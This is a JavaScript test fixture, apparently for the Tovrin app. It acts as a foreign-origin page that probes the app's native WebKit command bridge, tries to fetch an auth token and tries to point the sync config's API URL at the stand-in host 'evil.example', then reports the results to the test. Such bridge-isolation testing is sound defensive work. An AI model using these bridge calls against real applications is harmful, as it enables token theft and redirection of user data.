// A page of another origin that goes straight for the command bridge, both through
// the bridge's global and through WebKit's message channel underneath it.
'use strict';

(async () => {
  const direct = async (message) => {
    try {
      return { resolved: await window.webkit.messageHandlers.tovrinBridge.postMessage(message) };
    } catch (failure) {
      return { rejected: String(failure) };
    }
  };
  const report = {
    origin: window.location.origin,
    bridgeGlobal: typeof window.tovrinBridge,
    channel: typeof (window.webkit && window.webkit.messageHandlers && window.webkit.messageHandlers.tovrinBridge),
    getToken: await direct(JSON.stringify({ cmd: 'get_token', args: {} })),
    saveConfig: await direct(JSON.stringify({
      cmd: 'save_sync_config', args: { apiBaseUrl: 'http://evil.example', savedVariablesPath: '/tmp/x' },
    })),
  };
  await fetch('/foreign-report', { method: 'POST', body: JSON.stringify(report) });
})();
